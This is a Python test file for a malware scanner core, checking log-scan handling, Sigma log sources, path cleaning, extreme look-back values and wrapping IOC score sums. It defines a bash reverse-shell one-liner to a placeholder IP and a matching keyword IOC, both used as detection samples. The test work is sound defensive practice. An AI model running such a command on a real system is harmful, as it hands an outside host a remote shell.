"""Whole runs for faults of the scan core met on real hosts: earlier logs and
CSV lists in the scanned tree, RHEL-family and Sigma-mapped log files, scan
roots written with "//" or "./", a look-back beyond what the clock holds and
extreme IOC scores (the last two also meant for the sanitizer build: point
ZORVA_CORE at build-sanitize/src/scanner/zorva-core)."""
import hashlib
import json
import os
import shutil
import subprocess
import sys
import tempfile
import unittest

sys.path.insert(0, os.path.dirname(__file__))
from zorvatest import CORE, SOURCE  # noqa: E402

REVSHELL = "bash -i >& /dev/tcp/203.0.113.9/4444 0>&1\n"
FINDINGS = ("Notice", "Warning", "Alert")


class Run(unittest.TestCase):
    def setUp(self):
        if not CORE or not os.path.exists(CORE):
            self.fail("ZORVA_CORE does not point at the built scanner")
        self.tmp = tempfile.mkdtemp(prefix="zorva-e2e-")

    def tearDown(self):
        shutil.rmtree(self.tmp, ignore_errors=True)

    def scan(self, *args, core=None, cwd=None):
        log = os.path.join(self.tmp, "run.log")
        if os.path.exists(log):
            os.remove(log)
        r = subprocess.run([core or CORE, "--nodoublecheck", "--json-file", "-l", log, "--nocsv", *args],
                           capture_output=True, timeout=600, cwd=cwd or self.tmp, env=dict(os.environ, TERM="dumb"))
        events = []
        if os.path.exists(log):
            with open(log, encoding="utf-8") as f:
                events = [json.loads(l) for l in f if l.strip()]
        return r, events

    def write(self, rel, text):
        path = os.path.join(self.tmp, rel)
        os.makedirs(os.path.dirname(path), exist_ok=True)
        with open(path, "w") as f:
            f.write(text)
        return path

    def installation(self, files):
        """A scanner folder of its own (the program linked in, config/zorva.cfg
        and `files`); returns the program path."""
        inst = os.path.join(self.tmp, "inst")
        os.makedirs(os.path.join(inst, "config"))
        shutil.copy(os.path.join(SOURCE, "config", "zorva.cfg"), os.path.join(inst, "config"))
        for rel, text in files.items():
            self.write(os.path.join("inst", rel), text)
        core = os.path.join(inst, "zorva-core")
        os.symlink(CORE, core)
        return core


class OwnLogsInTheLogScan(Run):
    """Logs of an earlier run in every format, and its CSV list, are not
    log-scanned line by line, whatever their names."""

    def test_earlier_logs_and_csv_lists(self):
        tree = os.path.join(self.tmp, "tree")
        self.write("tree/x.sh", REVSHELL)
        formats = (("text", []), ("json", ["--json-file"]), ("kv", ["--keyval"]))
        for fmt, extra in formats:
            old = os.path.join(self.tmp, "old", "prev-%s.log" % fmt)
            os.makedirs(os.path.dirname(old), exist_ok=True)
            subprocess.run([CORE, "--nodoublecheck", "-a", "FileScan", "-p", tree, "-l", old,
                            "-o", os.path.join(self.tmp, "old", "list.csv.log"), *extra],
                           capture_output=True, timeout=300, cwd=self.tmp, check=True)
            with open(old, encoding="utf-8") as f:
                self.assertIn("203.0.113.9", f.read())
        r, events = self.scan("-a", "FileScan", "-p", os.path.join(self.tmp, "old"))
        self.assertEqual(r.returncode, 0, r.stdout[-2000:])
        found = [e for e in events if e.get("level") in FINDINGS and e.get("module") == "LogScan"]
        self.assertEqual(found, [])
        own = {os.path.basename(e["file"]) for e in events
               if e.get("message") == "File is a MAVO or ZORVA log file (Regex match)"}
        self.assertEqual(own, {"prev-text.log", "prev-json.log", "prev-kv.log", "list.csv.log"})


class LogFilesOfOtherFamilies(Run):
    """The usual text logs of /var/log (also in a mounted host tree) and the
    files of the Sigma log sources are log-scanned; compressed ones are not."""

    def test_usual_text_logs_are_log_scanned(self):
        for name in ("secure", "messages", "cron", "maillog", "secure.1", "secure-20261201", "kern"):
            self.write("tree/var/log/" + name, "Dec 15 10:00:00 h sshd[1]: " + REVSHELL)
        self.write("tree/var/log/messages.1.gz", "Dec 15 10:00:00 h sshd[1]: " + REVSHELL)
        self.write("tree/var/log/app/messages", "Dec 15 10:00:00 h sshd[1]: " + REVSHELL)
        r, events = self.scan("-a", "FileScan", "-p", os.path.join(self.tmp, "tree"))
        scanned = {os.path.relpath(e["object"], os.path.join(self.tmp, "tree")) for e in events
                   if e.get("module") == "LogScan" and e.get("level") in FINDINGS}
        self.assertEqual(scanned, {"var/log/" + n for n in
                                   ("secure", "messages", "cron", "maillog", "secure.1", "secure-20261201", "kern")})

    def test_files_of_the_sigma_log_sources(self):
        core = self.installation({
            "config/sigma.yml": "logsources:\n  app:\n    product: linux\n    sources: ['File:/opt/app/sessions']\n",
            "signature-base/iocs/keyword-iocs.txt": "# Reverse shell\n/dev/tcp/203.0.113.9\n",
        })
        self.write("tree/opt/app/sessions", "Dec 15 10:00:00 h app[1]: " + REVSHELL)
        self.write("tree/opt/app/sessions.2.gz", "Dec 15 10:00:00 h app[1]: " + REVSHELL)
        self.write("tree/opt/app/other", "Dec 15 10:00:00 h app[1]: " + REVSHELL)
        for sigma, want in (([], set()), (["--sigma"], {"sessions"})):
            with self.subTest(sigma=sigma):
                r, events = self.scan("-a", "FileScan", *sigma, "-p", os.path.join(self.tmp, "tree"), core=core)
                self.assertEqual(r.returncode, 0, r.stdout[-2000:])
                scanned = {os.path.basename(e["object"]) for e in events
                           if e.get("module") == "LogScan" and e.get("level") in FINDINGS}
                self.assertEqual(scanned, want)


class CleanScanRoots(Run):
    """-p /srv//www, -p ./x and -p x/./y/ report clean paths, and anchored
    exclusions see the cleaned root."""

    def test_roots_are_cleaned(self):
        self.write("tree/www/x.sh", REVSHELL)
        tree = os.path.join(self.tmp, "tree")
        clean = os.path.join(tree, "www")
        cases = (  # root as given, as announced, the reported file
            (tree + "//www", clean, clean + "/x.sh"),
            (tree + "//www//x.sh", clean + "/x.sh", clean + "/x.sh"),
            (clean + "/./x.sh", clean + "/x.sh", clean + "/x.sh"),
            ("./tree/www", "tree/www", "tree/www/x.sh"),
            ("tree/./www/", "tree/www", "tree/www/x.sh"),
            ("./tree/www/x.sh", "tree/www/x.sh", "tree/www/x.sh"),
        )
        for root, announced, reported in cases:
            with self.subTest(root=root):
                r, events = self.scan("-a", "FileScan", "-p", root)
                self.assertEqual([e["file"] for e in events if e.get("level") == "Alert"], [reported])
                self.assertIn("Scanning %s RECURSIVE" % announced, [e.get("message") for e in events])

    def test_anchored_exclusion_of_a_root(self):
        self.write("tree/www/x.sh", REVSHELL)
        excluded = os.path.join(self.tmp, "tree", "www")
        core = self.installation({"config/directory-excludes.cfg": "^%s$\n" % excluded})
        os.symlink(os.path.join(os.path.dirname(CORE), "signature-base"), os.path.join(self.tmp, "inst", "signature-base"))
        for root in (os.path.join(self.tmp, "tree") + "//www/", excluded + "/."):
            with self.subTest(root=root):
                r, events = self.scan("-a", "FileScan", "-p", root, core=core)
                self.assertEqual(r.returncode, 0, r.stdout[-2000:])
                self.assertEqual([e["file"] for e in events if e.get("level") == "Alert"], [])


class Lookback(Run):
    """--lookback beyond what the clock holds reaches back to the zero time:
    no log file is skipped and nothing overflows."""

    def test_huge_lookback(self):
        self.write("tree/var/log/app.log", "Dec 15 10:00:00 h x: " + REVSHELL)
        for days in ("1", "106752", "2147483647"):
            with self.subTest(days=days):
                r, events = self.scan("-a", "FileScan", "--lookback", days, "-p", os.path.join(self.tmp, "tree"))
                self.assertEqual(r.returncode, 0, r.stderr[-2000:])
                self.assertNotIn(b"runtime error", r.stderr)
                self.assertTrue(any(e.get("module") == "LogScan" and e.get("level") == "Alert" for e in events))
                cut = [e["message"] for e in events if e.get("message", "").startswith("Skipping log files")]
                if days != "1":
                    self.assertEqual(cut, ["Skipping log files, which were modified before 1970-01-01T00:00:00Z"])


class ScoreSums(Run):
    """Extreme IOC scores sum as wrapping 32-bit numbers (undefined behaviour
    shows only in the sanitizer build, ZORVA_CORE pointing at it)."""

    def test_extreme_scores(self):
        b = "b\n"
        core = self.installation({
            "signature-base/iocs/filename-iocs.txt": "/extreme-a;-2147483648\n/extreme-a;-1\n/extreme-b;2147483600\n",
            "signature-base/iocs/hash-iocs.txt": "%s;extreme\n" % hashlib.md5(b.encode()).hexdigest(),
        })
        self.write("tree/extreme-a.sh", "a\n")
        self.write("tree/extreme-b.sh", b)
        self.write("tree/var/log/extreme.log", "one /extreme-a line\n")
        r, events = self.scan("-a", "FileScan", "-p", os.path.join(self.tmp, "tree"), core=core)
        self.assertEqual(r.returncode, 0, r.stderr[-2000:])
        self.assertNotIn(b"runtime error", r.stderr)
        scores = {os.path.basename(e.get("file", e.get("object", ""))): e["score"] for e in events if "score" in e}
        # -2147483648 + -1 and 2147483600 + 100 wrap around: no finding for b.
        self.assertEqual(scores, {"extreme-a.sh": 2147483647, "extreme.log": 2147483647})


if __name__ == "__main__":
    unittest.main()
